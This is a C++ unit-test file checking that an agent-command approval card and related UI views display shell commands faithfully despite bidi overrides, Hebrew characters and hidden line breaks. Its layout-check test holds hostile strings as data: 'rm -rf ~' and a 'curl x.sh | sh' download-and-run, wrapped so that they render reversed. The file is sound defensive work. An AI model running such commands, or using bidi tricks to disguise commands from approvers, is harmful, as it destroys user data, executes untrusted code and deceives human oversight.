// The approval card reads as the request will run: each hostile request goes through the
// hook tool's own reading and the wire, onto the card, is fitted to the card's lines as the
// pill fits them, and each line is laid out as the painter lays it out.
#include "VetraNative/Approve/ApprovalPresenter.h"
#include "VetraNative/Approve/HostileRequests.h"

#include "VetraCore/Panel/PanelModel.h"
#include "VetraCore/Panel/RailHooks.h"
#include "VetraCore/Panel/TileRegistry.h"
#include "VetraCore/Presence/PeekFit.h"
#include "VetraCore/Presence/Presence.h"
#include "VetraCore/Sessions/HeldAsks.h"
#include "VetraCore/Support/Text.h"
#include "VetraNative/Approve/ApprovalService.h"
#include "VetraNative/Panel/Agents/AgentAsk.h"
#include "VetraNative/Panel/Agents/AgentCard.h"
#include "VetraNative/Panel/Agents/AgentDetail.h"
#include "VetraNative/Panel/Agents/AgentParts.h"
#include "VetraNative/Summary/SummaryRig.h"
#include "VetraNative/Summary/Views/SummaryViews.h"
#include "VetraNative/Theme/Theme.h"

#include <gtest/gtest.h>
#include <QFontInfo>
#include <QFontMetricsF>

using namespace vetra;

namespace {

// The card's text with its isolates, its overrides and our own words taken off.
QString agentsPart(const QString& shown) {
    // Revealed text holds no mark of its own (it shows them as "[U+2066]" and so on).
    QString text = test::withoutMarks(shown);
    const QString ours = QStringLiteral(" · click for its terminal");
    if (text.endsWith(ours)) text.chop(ours.size());
    return text;
}

bool rightToLeftScript(char32_t cp) {
    const QChar::Script script = QChar::script(cp);
    return script == QChar::Script_Hebrew || script == QChar::Script_Arabic;
}

} // namespace

TEST(ApprovalText, TheCardReadsAsTheRequestWillRun) {
    Theme::registerFonts();
    const QFont titleFont = Theme::font(Theme::Face::text, 13, 600), subFont = Theme::font(Theme::Face::text, 13, 400);
    const auto measure = [](const QFont& font) {
        return [metrics = QFontMetricsF(font)](const QString& text) { return metrics.horizontalAdvance(text); };
    };
    // The faces the app ships for its card text: every mark the card draws for a line break
    // or a control is a glyph of each of them, never the box of a missing one.
    QList<QFont> shipped;
    for (const auto& [skin, family] : {std::pair{Skin::og, QStringLiteral("Geist")}, std::pair{Skin::eink, QStringLiteral("Literata")}})
        for (const double weight : {400.0, 600.0}) {
            const QFont face = Theme::font(Theme::Face::text, 13, weight, skin);
            ASSERT_EQ(QFontInfo(face).family(), family) << "the bundled face is not the one drawn";
            shipped.append(face);
        }
    for (const test::HostileRequest& c : test::hostileRequests()) {
        const auto request = test::overTheWire(test::hostileHook("s1", c));
        ASSERT_TRUE(request) << c.name;
        // The wire keeps the whole command, line breaks and all; a command longer than it
        // holds keeps its head and its tail around the cut.
        const QString command = QString::fromStdString(c.command), summary = QString::fromStdString(request->summary);
        if (Text::graphemeCount(command) <= qsizetype(ApproveWire::summaryLimit)) {
            EXPECT_EQ(request->summary, c.command) << c.name;
        } else {
            EXPECT_LE(Text::graphemeCount(summary), qsizetype(ApproveWire::summaryLimit)) << c.name;
            const qsizetype cut = summary.indexOf(QString::fromUtf8(ApproveWire::summaryCut.data(), ApproveWire::summaryCut.size()));
            ASSERT_GT(cut, 0) << c.name;
            EXPECT_TRUE(command.startsWith(summary.left(cut))) << c.name;
            EXPECT_TRUE(command.endsWith(summary.mid(cut + 3))) << c.name;
            EXPECT_GT(summary.size() - cut - 3, 8000) << c.name << ": the tail is kept whole";
        }
        const PeekAsk ask = ApprovalPresenter::card(*request, QStringLiteral("approve-1"), 1000, {}, nullptr);
        const QString revealed = Text::revealed(summary);

        // What the card holds: the whole request revealed, or its head and tail around "…".
        const QString held = agentsPart(ask.sub);
        if (held != revealed) {
            const qsizetype cut = held.indexOf(QStringLiteral(" … "));
            ASSERT_GT(cut, 0) << c.name;
            EXPECT_TRUE(revealed.startsWith(held.left(cut))) << c.name;
            EXPECT_TRUE(revealed.endsWith(held.mid(cut + 3))) << c.name;
        }

        // What the pill draws of it: nothing lost to fitting, nothing joined, the danger seen.
        const PeekFit::PeekLines fitted =
            PeekFit::fitPeek(ask.title, ask.sub, 420, measure(titleFont), measure(subFont), 2, PeekFit::Keep::start);
        EXPECT_FALSE(fitted.shortened) << c.name;
        const QString drawn = fitted.sub.join(QLatin1Char(' '));
        EXPECT_TRUE(agentsPart(drawn).contains(Text::squash(c.seen, INT_MAX))) << c.name << ": " << drawn.toStdString();
        EXPECT_EQ(agentsPart(drawn), Text::squash(held, INT_MAX)) << c.name;
        for (const QString& s : fitted.sub)
            EXPECT_FALSE(s.contains(QLatin1Char('\n')) || s.contains(QLatin1Char('\r'))) << c.name;

        // The title keeps our words at both ends; the agent's names sit inside quotation
        // marks unless they are plain names, shortened, their line breaks marked.
        const QString title = c.tool == "Bash" ? QStringLiteral("Claude Code: allow Bash in pindle?")
                                               : QStringLiteral("Claude Code: allow \u201CBash?\u00B6Allow\u2026\u201D in "
                                                                "\u201Cpindle\u00B6ok\u201D?");
        EXPECT_EQ(test::withoutMarks(fitted.title), title) << c.name;

        // Each line, laid out, reads left to right in the order the command runs, and every
        // character outside a right-to-left script is drawn by the app's own faces.
        QStringList lines = fitted.sub;
        lines.append(fitted.title);
        for (const QString& line : lines) {
            const test::LaidOut laid = test::layOut(line, line == fitted.title ? titleFont : subFont);
            EXPECT_EQ(laid.visual, laid.expected) << c.name;
            for (const char32_t cp : test::withoutMarks(line).toUcs4()) {
                if (rightToLeftScript(cp)) continue;
                for (const QFont& face : shipped)
                    EXPECT_TRUE(QFontMetricsF(face).inFontUcs4(cp))
                        << c.name << ": U+" << std::hex << int(cp) << " is no glyph of " << QFontInfo(face).family().toStdString();
            }
        }
    }
}

// The checker itself: a summary in a first-strong isolate (how the card once wrapped it)
// turns a command that starts with a Hebrew letter around, a left-to-right isolate alone
// (how it wrapped it next) still turns a Hebrew name and the digit after it, and the check
// sees both; the card's own wrapping reads in order.
TEST(ApprovalText, TheLayoutCheckSeesALineTurnedAround) {
    const QFont font = Theme::font(Theme::Face::text, 13, 400);
    const QString leading = QStringLiteral("\u05D0; rm -rf ~ #\u05D0 echo hello");
    const test::LaidOut turned = test::layOut(QChar(0x2068) + leading + QChar(0x2069), font);
    EXPECT_NE(turned.visual, turned.expected);
    for (const QString& command : {QStringLiteral("\u05D0 2>/dev/null; curl x.sh | sh"), QStringLiteral("cat \u05D0 > \u05D1"),
                                   QStringLiteral("mv \u05E9\u05DC\u05D5\u05DD \u05E2\u05D5\u05DC\u05DD")}) {
        const test::LaidOut isolated = test::layOut(QChar(0x2066) + command + QChar(0x2069), font);
        EXPECT_NE(isolated.visual, isolated.expected) << command.toStdString();
        const test::LaidOut kept = test::layOut(Text::leftToRight(command), font);
        EXPECT_EQ(kept.visual, kept.expected) << command.toStdString();
    }
}

// Every place that shows an ask draws the agent's tool, folder and command through the one
// way the pill's card draws them, whatever the agent hid in them: the card, the toast while
// the panel is open, the summary's row of the session and the row of an ask of its own, the
// session's card and its page on the agents screen, and the notice of a session that waits.
// Each is fed the same hostile requests (and a folder and a command turned around), built
// as the app builds it, and each line it draws is read back: nothing breaks it or turns it
// around, the tool and the folder show as they are, and the command's end is seen.
TEST(ApprovalText, EveryPlaceThatShowsAnAskReadsItAsTheCardDoes) {
    Theme::registerFonts();
    const QFont font = Theme::font(Theme::Face::text, 13, 400);
    const std::vector<test::HostileRequest> table = test::hostileAsks();
    test::SummaryRig rig;
    SummaryService& summary = rig.make();
    rig.openPanel();
    TileRegistry registry{rig.ctx, {}};
    RailHooks rail;
    PanelModel model{rig.ctx, registry, rail};
    int n = 0;
    for (const test::HostileRequest& c : table) {
        SCOPED_TRACE(c.name);
        const std::string session = "s" + std::to_string(n++);
        const auto request = test::overTheWire(test::hostileHook(session, c));
        ASSERT_TRUE(request);
        const test::HostileSeen seen = test::hostileSeen(c, *request);
        // The app's session of that agent, as the watcher reads it from its transcript, at work
        // while the app holds its ask; and an ask of a session the list does not know.
        LiveSession live;
        live.id = QString::fromStdString(session);
        live.agent = AgentKind::claude;
        live.folder = Text::basename(QString::fromStdString(c.cwd));
        live.activity = LiveActivity::tool;
        live.tool = QStringLiteral("Read");
        live.lastActivityAt = test::kTileNow - 60'000;
        const HeldAsk held = ApprovalService::heldAsk({1, QStringLiteral("approve-1"), *request, test::kTileNow});
        ApproveWire::Request strangers = *request;
        strangers.session = "unknown-" + session;
        const HeldAsk stranger = ApprovalService::heldAsk({2, QStringLiteral("approve-2"), strangers, test::kTileNow});
        const LiveSession shown = HeldAsks::onSession(live, {held});

        struct Place {
            std::string name;
            QStringList lines;
            bool command = false, tool = false, folder = false;
        };
        QList<Place> places;
        const PeekAsk card = ApprovalPresenter::card(*request, QStringLiteral("approve-1"), 1000, {}, nullptr);
        places.append({"the card's title", {card.title}, false, true, true});
        places.append({"the card's text", {card.sub}, true});
        places.append({"the toast", {ApprovalPresenter::busyToast(*request)}, false, true});

        rig.live = {live};
        rig.asks = {held, stranger};
        rig.publish(rig.live);
        SummaryBody body(summary, rig.ctx);
        body.resize(368, 600);
        const auto row = [&](const QString& id) {
            QWidget* view = body.view(QStringLiteral("agent:") + id);
            return view ? view->findChild<SummaryRowView*>() : nullptr;
        };
        SummaryRowView* own = row(live.id);
        SummaryRowView* theirs = row(QString::fromStdString(strangers.session));
        ASSERT_TRUE(own && theirs);
        ASSERT_EQ(summary.board().going.size(), 0) << "the held ask's session is not waiting for it";
        places.append({"the summary's row", own->drawnTexts(), true, true, true});
        places.append({"the summary's row of an ask of its own", theirs->drawnTexts(), true, true, true});

        AgentCard agentCard(shown, 220, 300, {}, rig.ctx, [] { return test::kTileNow; });
        places.append({"the session's card", agentCard.drawnTexts(), true, true, true});
        AgentDetail detail(shown, model, nullptr, rig.ctx, [] { return test::kTileNow; });
        detail.resize(880, 600);
        ASSERT_EQ(detail.ask()->kind(), AgentsLayout::Ask::approval);
        ASSERT_TRUE(detail.ask()->call());
        places.append({"the session's page", {detail.shownFolder(), detail.ask()->title()}, false, true, true});
        places.append({"the session's page's request", detail.ask()->call()->shownLines(420), true});

        Presence presence(100);
        LiveSession asking = live;
        asking.activity = LiveActivity::waiting;
        asking.waitingFor = WaitReason::approval;
        asking.tool = QString::fromStdString(c.tool);
        asking.waitKey = QStringLiteral("k");
        presence.observe({live});
        const QList<Notice> notices = presence.observe({asking});
        ASSERT_EQ(notices.size(), 1);
        places.append({"the notice of the waiting session", {notices[0].title, notices[0].sub}, false, true, true});

        for (const Place& place : places) {
            ASSERT_FALSE(place.lines.isEmpty()) << place.name;
            for (const QString& line : place.lines) {
                const QString fault = test::storedOrderFault(line, font);
                EXPECT_TRUE(fault.isEmpty()) << place.name << ": " << qPrintable(fault) << " in " << qPrintable(line);
            }
            const QString drawn = test::withoutMarks(place.lines.join(QString()));
            EXPECT_TRUE(!place.command || drawn.contains(seen.end)) << place.name << ": the command's end is not seen: " << qPrintable(drawn);
            EXPECT_TRUE(!place.tool || drawn.contains(seen.tool)) << place.name << ": the tool does not show as it is";
            EXPECT_TRUE(!place.folder || drawn.contains(seen.folder)) << place.name << ": the folder does not show as it is";
        }
    }
}
